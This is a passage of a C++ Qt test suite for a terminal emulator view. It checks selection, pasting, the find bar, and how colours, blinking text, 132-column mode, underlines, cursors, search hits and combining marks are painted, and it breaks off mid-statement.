    QTest::mouseClick(fixture.view, Qt::LeftButton, Qt::ShiftModifier, fixture.cellCenter(9, 6).toPoint());
    QCOMPARE(takeHeard(), sorted({QStringLiteral("focus"), QStringLiteral("selection")}));
    QCOMPARE(fixture.view->lockCore().window().selectedText(), QStringLiteral("80\nline 81\nline 82\nline 83"));
    // A click drops the selection; a double click selects a word.
    QTest::mouseClick(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(1, 5).toPoint());
    QCOMPARE(takeHeard(), sorted({QStringLiteral("focus"), QStringLiteral("selection")}));
    QTest::mouseDClick(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(1, 5).toPoint());
    QTest::mouseRelease(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(1, 5).toPoint());
    QCOMPARE(takeHeard(), sorted({QStringLiteral("selection"), QStringLiteral("notice")}));

    // Two lines into a program without bracketed paste: the question,
    // answered at once (the fixture's owner agrees), from scrolled back.
    fixture.view->scrollBy(10);
    // The scroll itself reports a position. It is dropped so that the position heard next is the
    // paste going back to the newest output.
    heard.clear();
    // False, because the text was not sent by this call directly but through the question. The
    // fixture's slot has already sent it, and the check with `ends_with` allows for the letter
    // typed earlier in this test.
    QVERIFY(!fixture.view->pasteText(QStringLiteral("jeden\ndwa")));
    QCOMPARE(takeHeard(), sorted({QStringLiteral("question"), QStringLiteral("position"), QStringLiteral("notice")}));
    QVERIFY(fixture.written.ends_with("jeden\rdwa"));

    // Found in the history: the match is scrolled into view.
    fixture.view->showFindBar();
    fixture.view->findBar()->findChild<QLineEdit*>()->setText(QStringLiteral("line 3"));
    QCOMPARE(takeHeard(), sorted({QStringLiteral("position")}));
    fixture.view->hideFindBar();
    QVERIFY(fixture.view->hasFocus());
    fixture.view->clear();
    QCOMPARE(takeHeard(), sorted({QStringLiteral("position")}));
}

void TerminalViewTest::findBar()
{
    Fixture fixture;
    // The same word at both ends of the output, in different case and with Polish letters, so the
    // search has to ignore the case beyond ASCII as well. The 80 lines between them push the first
    // one into the history.
    fixture.feed("Zażółć gęślą jaźń\r\n" + lines(80) + "ZAŻÓŁĆ na dole\r\n");
    fixture.view->showFindBar();
    TerminalFindBar* bar = fixture.view->findBar();
    QVERIFY(bar && bar->isVisible());
    auto* field = bar->findChild<QLineEdit*>();
    QVERIFY(field);
    field->setText(QStringLiteral("zażółć"));
    // The newest match first, on the screen.
    auto match = fixture.view->lockCore().window().searchMatch();
    QVERIFY(match);
    QCOMPARE(fixture.view->lockCore()->lineText(match->line), QStringLiteral("ZAŻÓŁĆ na dole"));
    QCOMPARE(fixture.view->linesAboveBottom(), 0);
    // Next goes back into the history and scrolls the match into view.
    QTest::keyClick(field, Qt::Key_Return);
    match = fixture.view->lockCore().window().searchMatch();
    QVERIFY(match);
    QCOMPARE(fixture.view->lockCore()->lineText(match->line), QStringLiteral("Zażółć gęślą jaźń"));
    QVERIFY(fixture.view->linesAboveBottom() > 0);
    {
        // One lock for both reads, so the visible range cannot shift between them. The block
        // around it frees the lock before the next key press: the view locks the model for the
        // search, and a second lock by the same thread stops the program. `visibleLine(24)` is the
        // line just below the last row.
        const auto core = fixture.view->lockCore();
        QVERIFY(match->line >= core.window().visibleLine(0) && match->line < core.window().visibleLine(24));
    }
    // Previous wraps forward again.
    QTest::keyClick(field, Qt::Key_Return, Qt::ShiftModifier);
    {
        const auto core = fixture.view->lockCore();
        QCOMPARE(core->lineText(core.window().searchMatch()->line), QStringLiteral("ZAŻÓŁĆ na dole"));
    }

    field->setText(QStringLiteral("nieobecne"));
    // This lock lives only until the end of the statement, so the view can take its own again
    // afterwards. A query without a match must leave no old match behind.
    QVERIFY(!fixture.view->lockCore().window().searchMatch());
    QVERIFY(bar->findChildren<QLabel*>().constFirst()->text() == QStringLiteral("Nie znaleziono"));
    QTest::keyClick(field, Qt::Key_Escape);
    QVERIFY(!bar->isVisible());
    QVERIFY(fixture.view->hasFocus());
}

void TerminalViewTest::paintsColoursSelectionAndWideCharacters()
{
    Fixture fixture({20, 4});
    TerminalColors colors;
    colors.background = QColor(10, 20, 30);
    colors.selection = QColor(200, 100, 50);
    colors.ansi[1] = QColor(250, 0, 0);
    fixture.view->setColors(colors);
    // Row 0: red background on "ab"; row 1: a wide character, then blanks.
    fixture.feed("\x1b[41mab\x1b[0m\r\n\xe4\xb8\xadx\r\n");
    const std::int64_t top = fixture.view->lockCore()->screenTop();
    // Row 2 is empty and the selection covers its columns 5 to 8, so the pixels at 6.5 and 9.5
    // show the plain colours inside and outside with no letter in the way.
    fixture.view->lockCore().window().setSelection(TerminalSelection{{top + 2, 5}, {top + 2, 8}});
    fixture.other->setFocus(); // no solid cursor over the cells we look at
    QImage image(fixture.view->size(), QImage::Format_RGB32);
    fixture.view->render(&image);

    auto pixel = [&](double column, int row) {
        return image.pixelColor(static_cast<int>(column * fixture.view->cellWidth()),
                                static_cast<int>((row + 0.5) * fixture.view->lineHeight()));
    };
    QCOMPARE(pixel(10.5, 0), colors.background);
    // A point at the left edge of the cell, where the letter "a" leaves the red visible; the
    // middle could hit the letter itself.
    QCOMPARE(pixel(0.05, 0), colors.ansi[1]);
    QCOMPARE(pixel(6.5, 2), colors.selection);
    QCOMPARE(pixel(9.5, 2), colors.background);
    // The wide character takes two cells: the "x" after it is drawn in the
    // third, whatever glyph the fonts have for the character itself.
    QVERIFY(inkIn(image, *fixture.view, 0, 1, colors.background) > 0);
    // The wide character fills columns 0 and 1, so "x" is in column 2 and column 3 is empty. A
    // character advanced by its glyph's own width would shift the "x" and put ink in the wrong
    // cell.
    QVERIFY(inkIn(image, *fixture.view, 2, 1, colors.background) > 0);
    QCOMPARE(inkIn(image, *fixture.view, 3, 1, colors.background), 0);
}

void TerminalViewTest::blinkingTextBlinksWhileShown_data()
{
    QTest::addColumn<QByteArray>("away"); // what takes the blinking text off the screen
    QTest::newRow("erased") << QByteArray("\x1b[2K");
    // Twelve characters, enough to cover all ten of "BLINK fast" with steady text.
    QTest::newRow("written over") << QByteArray("\rplain text  ");
    // The blinking text is on row 1 of 3. The first of the four line feeds only reaches the last
    // row and the other three scroll, one more than is needed to push the text out of sight.
    QTest::newRow("scrolled out of sight") << QByteArray("\r\n\n\n\n");
    QTest::newRow("steady again by SGR 25") << QByteArray("\r\x1b[25mBLINK fast");
}

// SGR 5 and 6 blink: the text is drawn, then hidden, then drawn again, with
// the steady text beside it untouched. The timer runs only while blinking
// text is on screen.
void TerminalViewTest::blinkingTextBlinksWhileShown()
{
    QFETCH(QByteArray, away);
    Fixture fixture({20, 3});
    const TerminalColors colors = fixture.plainAndUnfocused();
    auto paint = [&] { return fixture.paint(); };
    auto ink = [&](const QImage& image, int column, int row) { return inkIn(image, *fixture.view, column, row, colors.background); };

    fixture.feed("steady");
    // `isBlinking` is asked only after a paint in this test, here and below, so that the view has
    // met the text now on the screen before it is asked.
    paint();
    QVERIFY(!fixture.view->isBlinking());

    fixture.feed("\r\n\x1b[5mBLINK\x1b[0m \x1b[6mfast\x1b[0m");
    const QImage shown = paint();
    QVERIFY(fixture.view->isBlinking());
    QVERIFY(ink(shown, 0, 1) > 0);
    QVERIFY(ink(shown, 6, 1) > 0);

    // Does by hand what a tick of the timer does, so the test need not wait for the real interval.
    fixture.view->blinkStep();
    QVERIFY(fixture.view->blinkHidden());
    const QImage hidden = paint();
    QCOMPARE(ink(hidden, 0, 1), 0);
    QCOMPARE(ink(hidden, 6, 1), 0);
    QVERIFY(ink(hidden, 0, 0) > 0);
    QVERIFY(fixture.view->isBlinking());

    fixture.view->blinkStep();
    QVERIFY(!fixture.view->blinkHidden());
    // The picture must come back pixel for pixel, so blinking changes nothing that stays.
    QCOMPARE(paint(), shown);

    // Goes into the hidden half on purpose. Taking the text away then has to end the blinking and
    // the hidden state as well, or the next blinking text would start out invisible.
    fixture.view->blinkStep();
    fixture.feed(away);
    paint();
    QVERIFY(!fixture.view->isBlinking());
    QVERIFY(!fixture.view->blinkHidden());
}

// The preference off: blinking text is drawn steady and nothing ticks.
void TerminalViewTest::blinkingTextStandsStillWhenTurnedOff()
{
    Fixture fixture({20, 3});
    const TerminalColors colors = fixture.plainAndUnfocused();
    auto paint = [&] { return fixture.paint(); };
    fixture.feed("\x1b[5mBLINK\x1b[0m");
    paint();
    // The hidden half again: switching blinking off at this moment must bring the text back at
    // once. The further `blinkStep` after it must not hide the text either.
    fixture.view->blinkStep();
    QVERIFY(fixture.view->blinkHidden());

    fixture.view->setTextBlink(false);
    QVERIFY(!fixture.view->blinkHidden());
    QVERIFY(!fixture.view->isBlinking());
    fixture.view->blinkStep();
    const QImage image = paint();
    QVERIFY(!fixture.view->isBlinking());
    QVERIFY(inkIn(image, *fixture.view, 0, 0, colors.background) > 0);

    fixture.view->setTextBlink(true);
    paint();
    QVERIFY(fixture.view->isBlinking());
}

// DECCOLM: the program gets 132 columns (and 80 again) while the pane keeps
// its size; the cells are drawn narrower to fit, at the same height. A
// pane resized in 132 mode keeps 132 columns; after 80, a new width of the
// pane's gives the pane's own columns again.
void TerminalViewTest::chosenWidthIsDrawnInsideThePane()
{
    Fixture fixture({80, 10});
    const TerminalColors colors = fixture.plainAndUnfocused();
    const double ownCell = fixture.view->cellWidth();
    const double lineHeight = fixture.view->lineHeight();
    const QSize paneSize = fixture.view->size();

    // Mode 40 permits the switch of width and mode 3 makes it. The "Z" then goes to the last of
    // the 132 columns, the one that would fall outside the pane if the cells kept their width.
    fixture.feed("\x1b[?40h\x1b[?3h\x1b[1;132HZ");
    QTRY_VERIFY(fixture.view->cellWidth() < ownCell);
    QCOMPARE(fixture.view->columns(), 132);
    QCOMPARE(fixture.view->rows(), 10);
    QCOMPARE(fixture.view->size(), paneSize);
    QCOMPARE(fixture.view->lineHeight(), lineHeight);
    // The small allowance is for rounding in the multiplication of a cell width that is no whole
    // number; it is far less than a pixel.
    QVERIFY(132 * fixture.view->cellWidth() <= fixture.view->width() + 0.01);
    const QImage image = fixture.paint();
    QVERIFY2(inkIn(image, *fixture.view, 131, 0, colors.background) > 0, "the last of 132 columns is not drawn");
    // The narrower font keeps its glyph to its own cell.
    QCOMPARE(inkIn(image, *fixture.view, 129, 0, colors.background), 0);

    // Half the width and two lines more height: the rows follow the pane and become 12, while the
    // columns stay 132 and only the cells get narrower.
    fixture.view->resize(paneSize.width() / 2, paneSize.height() + static_cast<int>(2 * lineHeight));
    QTRY_COMPARE(fixture.view->rows(), 12);
    QCOMPARE(fixture.view->columns(), 132);
    QVERIFY(132 * fixture.view->cellWidth() <= fixture.view->width() + 0.01);

    fixture.view->resize(paneSize);
    QTRY_COMPARE(fixture.view->rows(), 10);
    fixture.feed("\x1b[?3l");
    QTRY_COMPARE(fixture.view->cellWidth(), ownCell);
    QCOMPARE(fixture.view->columns(), 80);
    fixture.written.clear();
    // Asks for the size as the program sees it, so that the terminal's own answer and not only the
    // view's drawing is back at 80 columns.
    fixture.feed("\x1b[18t");
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("\x1b[8;10;80t"));

    // Ten cells wider than the pane for 80 columns, so 90 are expected: the width chosen by the
    // program has ended and the pane decides again.
    fixture.view->resize(paneSize.width() + static_cast<int>(10 * ownCell), paneSize.height());
    QTRY_COMPARE(fixture.view->columns(), 90);
}

void TerminalViewTest::blanksThatShowArePainted_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("underlined spaces") << QByteArray("ab\x1b[4m    \x1b[0m");
    QTest::newRow("reverse-video spaces") << QByteArray("ab\x1b[7m    \x1b[0m");
    QTest::newRow("struck-through spaces") << QByteArray("ab\x1b[9m    \x1b[0m");
    QTest::newRow("erased in a colour") << QByteArray("ab\x1b[42m\x1b[K\x1b[0m");
    QTest::newRow("reverse screen") << QByteArray("\x1b[?5h");
}

void TerminalViewTest::blanksThatShowArePainted()
{
    // Blanks at the end of a row that still show something of their own.
    QFETCH(QByteArray, bytes);
    Fixture fixture({20, 3});
    const TerminalColors colors = fixture.plainAndUnfocused();
    fixture.feed(bytes);
    const QImage image = fixture.paint();
    // Cell 4 lies in the middle of the four blanks after "ab", in columns 2 to 5. A painter that
    // skips blanks at the end of a row would leave it in the background colour.
    QVERIFY2(inkIn(image, *fixture.view, 4, 0, colors.background) > 0, "the fifth cell of the first row shows only the background");
}

// Colours the program sets (OSC 11, OSC 4) are painted, and OSC 111 and 104
// bring the theme's back.
void TerminalViewTest::programColorsArePainted()
{
    Fixture fixture({20, 3});
    const TerminalColors theme;
    // Renders anew at each call, because QTRY_COMPARE calls it repeatedly until the colour has
    // changed. The point is in the middle of row 1. The top byte is masked off since QImage
    // returns full opacity there, which the plain numbers below do not have.
    auto pixel = [&](int column) {
        QImage image(fixture.view->size(), QImage::Format_RGB32);
        fixture.view->render(&image);
        const int y = static_cast<int>(fixture.view->lineHeight() * 1.5);
        return image.pixel(static_cast<int>(fixture.view->cellWidth() * (column + 0.5)), y) & 0xFFFFFF;
    };
    // Two ways of writing a colour, with a hash sign and as rgb: with slashes. The background
    // shows at column 10, which is left blank, and colour 1 in the two blanks printed on it at the
    // start of row 1.
    fixture.feed("\x1b]11;#102030\x07\x1b]4;1;rgb:40/50/60\x07\r\n\x1b[41m  \x1b[0m");
    QTRY_COMPARE(pixel(10), QRgb(0x102030));
    QCOMPARE(pixel(0), QRgb(0x405060));
    fixture.feed("\x1b]111\x07\x1b]104\x07");
    QTRY_COMPARE(pixel(10), theme.background.rgb() & 0xFFFFFF);
    QCOMPARE(pixel(0), theme.ansi[1].rgb() & 0xFFFFFF);
}

void TerminalViewTest::scrolledPixelsMatchAFreshPaint()
{
    // Output that scrolls is painted by moving pixels and painting the new
    // rows; what ends up on screen must equal a paint from scratch.
    Fixture fixture({30, 12});
    // Each round scrolls by one line or by two, so that pixels are moved by different distances.
    // The colours run from 1 to 7, which makes a row left in the wrong place visible.
    for (int i = 0; i < 40; ++i) {
        // Text written on the bottom row, or in the middle of the screen,
        // and scrolled up in the same frame.
        fixture.feed("\x1b[3" + QByteArray::number(i % 7 + 1) + "mrow " + QByteArray::number(i) + "\x1b[0m tail\r\n"
                     + (i % 3 == 0 ? "" : "\r\n"));
        // Writes into the middle of the screen and then scrolls from the bottom row within one
        // frame. The changed row has to be repainted where it ends up, not where it was written.
        if (i % 2 == 0)
            fixture.feed("\x1b[6;4Hmid " + QByteArray::number(i) + "\x1b[12;1H\r\n");
        // First the frame, which marks or moves what changed, then the events, which carry out the
        // paints. Grabbing earlier would compare the screen of the round before.
        fixture.view->flushDamage(); // the frame, now
        QApplication::processEvents();
        QVERIFY2(fixture.onScreenMatchesAFreshPaint(), qPrintable(QStringLiteral("after chunk %1").arg(i)));
    }
}

void TerminalViewTest::linesAndConcealedTextPaintOnTheirCells()
{
    Fixture fixture({40, 4});
    TerminalColors colors;
    colors.background = QColor(0, 0, 0);
    colors.foreground = QColor(255, 255, 255);
    fixture.view->setColors(colors);
    // The first underlined word starts at column 3, and the second at 19, after a jump to column
    // 20 counted from 1. On row 2 "strike" takes columns 0 to 5, a plain blank 6 and "dbl" 7 to 9.
    // On row 3 the hidden word covers 1 to 6, between "a" and "b".
    fixture.feed("abc\x1b[4mUNDER\x1b[0m xyz\r\n\x1b[20G\x1b[4mUNDER\x1b[0m|\r\n\x1b[9mstrike\x1b[0m \x1b[21mdbl\x1b[0m\r\n"
                 "a\x1b[8mSECRET\x1b[28mb");
    fixture.other->setFocus(); // no solid cursor
    QImage image(fixture.view->size(), QImage::Format_RGB32);
    fixture.view->render(&image);
    const double cellWidth = fixture.view->cellWidth();
    const double lineHeight = fixture.view->lineHeight();
    // The start is rounded up and the end down, so only pixels wholly inside the cell are tested:
    // at a width of 8.4, column 1 runs from x = 9 to 15. A line that ends in the neighbouring cell
    // cannot count for this one.
    auto cellPixels = [&](int column, int row, const std::function<bool(int x, int y)>& test) {
        for (int x = static_cast<int>(std::ceil(column * cellWidth)); x < static_cast<int>((column + 1) * cellWidth); ++x)
            for (int y = static_cast<int>(std::ceil(row * lineHeight)); y < static_cast<int>((row + 1) * lineHeight); ++y)
                if (test(x, y))
                    return true;
        return false;
    };
    auto ink = [&](int x, int y) { return image.pixelColor(x, y) != colors.background; };
    // A cell is lined when one pixel row of it is the text colour from edge
    // to edge, which no letter of the font is.
    auto lined = [&](int row) {
        QList<int> columns;
        for (int column = 0; column < 40; ++column) {
            const int x0 = static_cast<int>(std::ceil(column * cellWidth));
            const int x1 = static_cast<int>((column + 1) * cellWidth) - 1;
            const bool found = cellPixels(column, row, [&](int, int y) {
                for (int x = x0; x <= x1; ++x)
                    if (image.pixelColor(x, y) != colors.foreground)
                        return false;
                return true;
            });
            if (found)
                columns << column;
        }
        return columns;
    };
    QCOMPARE(lined(0), (QList<int>{3, 4, 5, 6, 7}));
    QCOMPARE(lined(1), (QList<int>{19, 20, 21, 22, 23}));
    QCOMPARE(lined(2), (QList<int>{0, 1, 2, 3, 4, 5, 7, 8, 9}));
    // Concealed: nothing drawn between the visible letters.
    QVERIFY(cellPixels(0, 3, ink));
    for (int column = 1; column <= 6; ++column)
        QVERIFY2(!cellPixels(column, 3, ink), qPrintable(QString::number(column)));
    QVERIFY(cellPixels(7, 3, ink));
    fixture.view->selectAll();
    // Hidden text must not come out by selecting and copying either: the text of the row has six
    // blanks in place of the word, so the columns after it keep their places.
    QVERIFY(fixture.view->allText().endsWith(QStringLiteral("a      b")));
}

// SGR 58 colours the underline and nothing else: the letters and a strike
// keep the text colour; without it the underline is the text's.
void TerminalViewTest::underlinesTakeTheirOwnColour()
{
    Fixture fixture({30, 2});
    TerminalColors colors;
    colors.background = QColor(0, 0, 0);
    colors.foreground = QColor(255, 255, 255);
    fixture.view->setColors(colors);
    // The colour comes once with semicolons and once with colons, and both forms must be
    // understood. The word "strike" has an underline colour but no underline, so green must appear
    // nowhere. SGR 59 ends the colour in the middle of a word while the double underline goes on.
    fixture.feed("\x1b[4;58;2;255;0;0mUNDER\x1b[0m \x1b[4mplain\x1b[0m \x1b[9;58:2::0:255:0mstrike\x1b[0m\r\n"
                 "\x1b[21;58;2;0;0;255mdbl\x1b[59mtext\x1b[0m");
    fixture.other->setFocus(); // no solid cursor
    QImage image(fixture.view->size(), QImage::Format_RGB32);
    fixture.view->render(&image);
    // The colours of the pixel rows of a cell that are one colour from edge
    // to edge and not the background (the lines through it).
    auto lineColours = [&](int column, int row) {
        // Looks at each pixel row between the edges of the cell and keeps its colour if all its
        // pixels are the same. Letters never fill a row from edge to edge in this way, so only
        // lines remain. A double underline gives one entry, since a colour is added once.
        QList<QColor> found;
        const int x0 = static_cast<int>(std::ceil(column * fixture.view->cellWidth()));
        const int x1 = static_cast<int>((column + 1) * fixture.view->cellWidth()) - 1;
        for (int y = static_cast<int>(std::ceil(row * fixture.view->lineHeight()));
             y < static_cast<int>((row + 1) * fixture.view->lineHeight()); ++y) {
            const QColor first = image.pixelColor(x0, y);
            bool even = first != colors.background;
            for (int x = x0; even && x <= x1; ++x)
                even = image.pixelColor(x, y) == first;
            if (even && !found.contains(first))
                found << first;
        }
        return found;
    };
    const QList<QColor> red{QColor(255, 0, 0)};
    const QList<QColor> white{colors.foreground};
    for (int column = 0; column < 5; ++column)
        QCOMPARE(lineColours(column, 0), red);
    for (int column = 6; column < 11; ++column)
        QCOMPARE(lineColours(column, 0), white);
    for (int column = 12; column < 18; ++column)
        QCOMPARE(lineColours(column, 0), white); // a strike is not an underline
    for (int column = 0; column < 3; ++column)
        QCOMPARE(lineColours(column, 1), QList<QColor>{QColor(0, 0, 255)});
    for (int column = 3; column < 7; ++column)
        QCOMPARE(lineColours(column, 1), white);
}

void TerminalViewTest::cursorShowsOnACellOfItsColour()
{
    // The cursor in the theme's blue over a blue background, focused (a
    // block) and not (an outline), and over a cell whose text colour is the
    // background too.
    const QByteArray screens[] = {"\x1b[44m\x1b[2J\x1b[H", "\x1b[34;44m\x1b[2J\x1b[HX\x1b[H"};
    for (const QByteArray& bytes : screens) {
        for (const bool focused : {true, false}) {
            Fixture fixture({10, 3});
            TerminalColors colors;
            // The same blue as the cell's background, so a cursor drawn simply in its own colour
            // could not be seen.
            colors.cursor = colors.ansi[4];
            fixture.view->setColors(colors);
            fixture.feed(bytes);
            if (!focused) {
                fixture.other->setFocus();
                QTRY_VERIFY(!fixture.view->hasFocus());
            }
            QImage image(fixture.view->size(), QImage::Format_RGB32);
            fixture.view->render(&image);
            int distinct = 0;
            for (int x = 0; x < static_cast<int>(fixture.view->cellWidth()); ++x)
                for (int y = 0; y < static_cast<int>(fixture.view->lineHeight()); ++y) {
                    const QColor pixel = image.pixelColor(x, y);
                    // The differences of the three channels are added up, and the pixel counts as
                    // one when the sum is over 150, so slight shades of the same blue do not
                    // count.
                    distinct += std::abs(pixel.red() - colors.ansi[4].red()) + std::abs(pixel.green() - colors.ansi[4].green())
                            + std::abs(pixel.blue() - colors.ansi[4].blue()) > 150;
                }
            // A block covers most of the cell, an outline its edge.
            const int cellPixels = static_cast<int>(fixture.view->cellWidth()) * static_cast<int>(fixture.view->lineHeight());
            // A cell of 9 by 18 has 162 pixels, so a block needs more than 81 that stand out,
            // while for an outline more than 10 are enough.
            QVERIFY2(distinct > (focused ? cellPixels / 2 : 10),
                     qPrintable(QStringLiteral("%1 focused=%2: %3").arg(QString::fromLatin1(bytes.toPercentEncoding())).arg(focused).arg(distinct)));
        }
    }
}

void TerminalViewTest::cursorShapesArePainted_data()
{
    // Where the cursor's colour shows in its cell, focused, on an empty screen.
    QTest::addColumn<QByteArray>("shape");
    QTest::addColumn<bool>("centre");
    QTest::addColumn<bool>("bottom");
    QTest::addColumn<bool>("leftEdge");
    // The even numbers choose the steady shapes, so the picture does not depend on the moment at
    // which it is taken.
    QTest::newRow("block") << QByteArray("\x1b[2 q") << true << true << true;
    QTest::newRow("underline") << QByteArray("\x1b[4 q") << false << true << false;
    QTest::newRow("bar") << QByteArray("\x1b[6 q") << false << false << true;
}

void TerminalViewTest::cursorShapesArePainted()
{
    QFETCH(QByteArray, shape);
    QFETCH(bool, centre);
    QFETCH(bool, bottom);
    QFETCH(bool, leftEdge);
    Fixture fixture({10, 3});
    fixture.feed(shape);
    QImage image(fixture.view->size(), QImage::Format_RGB32);
    fixture.view->render(&image);
    const TerminalColors colors;
    const int width = static_cast<int>(fixture.view->cellWidth());
    const int height = static_cast<int>(fixture.view->lineHeight());
    auto expected = [&](bool cursor) { return cursor ? colors.cursor : colors.background; };
    QCOMPARE(image.pixelColor(width / 2, height / 2), expected(centre));
    QCOMPARE(image.pixelColor(width / 2, height - 1), expected(bottom));
    QCOMPARE(image.pixelColor(0, height / 2), expected(leftEdge));
    // A pixel just inside the next cell: no shape may reach over its right edge.
    QCOMPARE(image.pixelColor(width + 1, height / 2), colors.background);
}

// Every match of the find bar's query is tinted, the current one in the
// selection colour; the cells between them keep the background.
void TerminalViewTest::searchHitsArePainted()
{
    Fixture fixture({12, 2});
    TerminalColors colors;
    colors.background = QColor(0, 0, 0);
    colors.selection = QColor(200, 100, 50);
    colors.ansi[11] = QColor(250, 250, 0);
    fixture.view->setColors(colors);
    // The matches are columns 0 and 1, 3 and 4, 6 and 7, with single blanks between them. Which of
    // the three is current is asked from the view and not assumed here.
    fixture.feed("ab ab ab");
    fixture.view->showFindBar();
    auto* field = fixture.view->findBar()->findChild<QLineEdit*>();
    QVERIFY(field);
    field->setText(QStringLiteral("ab"));
    const auto current = fixture.view->lockCore().window().searchMatch();
    QVERIFY(current);
    fixture.other->setFocus(); // no solid cursor
    QTRY_VERIFY(!fixture.view->hasFocus());
    QImage image(fixture.view->size(), QImage::Format_RGB32);
    fixture.view->render(&image, QPoint(), QRegion(), QWidget::DrawWindowBackground); // without the find bar over it
    // The expected tint is made by the painter itself on a single pixel, so it is rounded as in
    // the view. Yellow of 250 at an opacity of 110 out of 255 over black comes to about 108 in red
    // and green.
    QImage blend(1, 1, QImage::Format_RGB32);
    blend.fill(colors.background);
    {
        QPainter painter(&blend);
        QColor hit = colors.ansi[11];
        hit.setAlpha(110);
        painter.fillRect(QRect(0, 0, 1, 1), hit);
    }
    const QColor hit = blend.pixelColor(0, 0);
    // The colour most pixels of a cell have: its background.
    auto backgroundOf = [&](int column) {
        QHash<QRgb, int> counts;
        for (int x = static_cast<int>(std::ceil(column * fixture.view->cellWidth()));
             x < static_cast<int>((column + 1) * fixture.view->cellWidth()); ++x)
            for (int y = 0; y < static_cast<int>(fixture.view->lineHeight()); ++y)
                ++counts[image.pixel(x, y)];
        // Starts at a value that no pixel of this image has, since they are read with full
        // opacity. Its count is 0, so the first colour met replaces it.
        QRgb most = 0;
        for (auto it = counts.cbegin(); it != counts.cend(); ++it)
            if (it.value() > counts.value(most))
                most = it.key();
        return QColor(most);
    };
    for (int column = 0; column < 10; ++column) {
        // Columns 2 and 5 are the blanks, where the remainder by 3 is 2, and from column 8 on
        // there is no text. Only the current match is left out of the tint, as it is drawn in the
        // selection colour.
        const bool inMatch = column % 3 != 2 && column < 8;
        const bool inCurrent = column >= current->column && column < current->column + current->length;
        const QColor expected = inCurrent ? colors.selection : inMatch ? hit : colors.background;
        QCOMPARE(backgroundOf(column), expected);
    }
}

void TerminalViewTest::combiningMarksPaintOnTheirLetter_data()
{
    QTest::addColumn<QString>("family");
    QTest::addColumn<QByteArray>("letter");
    QTest::addColumn<QByteArray>("marks");
    QTest::addColumn<int>("cells");
    QTest::addColumn<bool>("ownFont");      ///< the terminal's font has the letter and its marks
    QTest::addColumn<bool>("fallbackAlone"); ///< the letter comes from a fallback font without the marks
    const std::pair<const char*, const char*> fonts[] = {{"DejaVu Sans Mono", "DejaVu"}, {"Noto Sans Mono", "Noto"}};
    for (const auto& [family, name] : fonts) {
        const QString font = QString::fromLatin1(family);
        // One letter with two marks in a single cell, below and above it. The wide letter in the
        // later rows takes two cells, and its marks may add ink to both.
        QTest::addRow("%s: x, dot below, dot above", name) << font << QByteArray("x") << QByteArray("\xcc\xa3\xcc\x87") << 1 << true << false;
        QTest::addRow("%s: Z, short stroke", name) << font << QByteArray("Z") << QByteArray("\xcc\xb5") << 1 << true << false;
        // From whichever font this machine draws it with (the terminal font's box when none has it).
        QTest::addRow("%s: fullwidth A, acute", name) << font << QByteArray("\xef\xbc\xa1") << QByteArray("\xcc\x81") << 2 << false << false;
        QTest::addRow("%s: fullwidth A from a fallback without the acute", name)
            << font << QByteArray("\xef\xbc\xa1") << QByteArray("\xcc\x81") << 2 << false << true;
    }
}

// The letter alone at column 1, with its marks at column 6: the marks add
// ink to the letter's own cells and none to the cell after them; a block
// cursor on the cluster shows the marks too. Where the letter comes from a
// fallback font without the marks, they come from the terminal's font.
void TerminalViewTest::combiningMarksPaintOnTheirLetter()
{
    QFETCH(QString, family);
    QFETCH(QByteArray, letter);
    QFETCH(QByteArray, marks);
    QFETCH(int, cells);
    QFETCH(bool, ownFont);
    QFETCH(bool, fallbackAlone);
    const QString letterText = QString::fromUtf8(letter);
    const QString marksText = QString::fromUtf8(marks);
    QVERIFY2(QFontDatabase::hasFamily(family), qPrintable(family + QStringLiteral(" is not installed: ") + QLatin1String(kTestFontPackages)));
    QFont font(family);
    font.setPixelSize(17);
    // Checks the fonts before the drawing, so that a machine without the right ones fails with a
    // message about fonts and not with one about missing ink.
    if (ownFont)
        QVERIFY2(hasAll(family, letterText + marksText), qPrintable(family + QStringLiteral(" lacks the letter or a mark")));
    if (fallbackAlone) {
        QVERIFY2(!hasAll(family, letterText) && hasAll(family, marksText),
                 qPrintable(family + QStringLiteral(" has the letter, or lacks a mark")));
        const QString fallback = fontWithLetterAlone(letterText, marksText);
        QVERIFY2(!fallback.isEmpty(), "no font here has the letter without the marks: install fonts-droid-fallback "
                                      "(scripts/install-deps.sh)");
        // The order matters: the terminal's font is asked first and, lacking the letter, hands
        // over to the second. The comparison after it confirms that Qt really draws the letter
        // with that one, or the test would look at a case it does not name.
        font.setFamilies({family, fallback});
        QCOMPARE(drawnFamily(letterText + marksText, font), fallback);
    }
    Fixture fixture({30, 3}); // at least 13 columns in the larger font
    fixture.view->setTerminalFont(font);
    // The positions count from 1, so the letter alone is at column 1 and the one with marks at
    // column 6, in the numbering of `inkIn`.
    fixture.feed("\x1b[1;2H" + letter + "\x1b[1;7H" + letter + marks);
    const QColor background = TerminalColors{}.background;
    auto inkOf = [&](const QImage& image, int column, const QColor& blank) {
        int ink = 0;
        for (int c = column; c < column + cells; ++c)
            ink += inkIn(image, *fixture.view, c, 0, blank);
        return ink;
    };
    // Places the cursor, brings the frame up to date and returns the picture. The text is not
    // written again, so two calls differ only in where the cursor is.
    auto paint = [&](int cursorColumn) {
        fixture.feed("\x1b[1;" + QByteArray::number(cursorColumn + 1) + "H");
        fixture.view->flushDamage();
        return fixture.view->grab().toImage().convertToFormat(QImage::Format_RGB32);
    };
    // Column 11 is clear of everything that is measured: the marked letter takes at most columns 6
    // and 7, and the empty cell after it is 8 at most.
    const QImage image = paint(11);
    const int plain = inkOf(image, 1, background);
    const int marked = inkOf(image, 6, background);
    QVERIFY2(plain > 0, "the letter is not drawn");
    // At least 4 pixels more are asked for, so that a difference in edge smoothing between the two
    // places does not pass for a mark.
    QVERIFY2(marked > plain + 3, qPrintable(QStringLiteral("plain %1, with marks %2").arg(plain).arg(marked)));
    QCOMPARE(inkIn(image, *fixture.view, 6 + cells, 0, background), 0);

    // Under the cursor: what is not the cursor's colour is the letter.
    const QColor cursor = TerminalColors{}.cursor;
    // The cursor's colour is passed as the blank one, since under a block it is the cell's
    // background.
    const int plainUnder = inkOf(paint(1), 1, cursor);
    const int markedUnder = inkOf(paint(6), 6, cursor);
    QVERIFY2(plainUnder > 0, "the letter under the cursor is not drawn");
    QVERIFY2(markedUnder > plainUnder + 3,
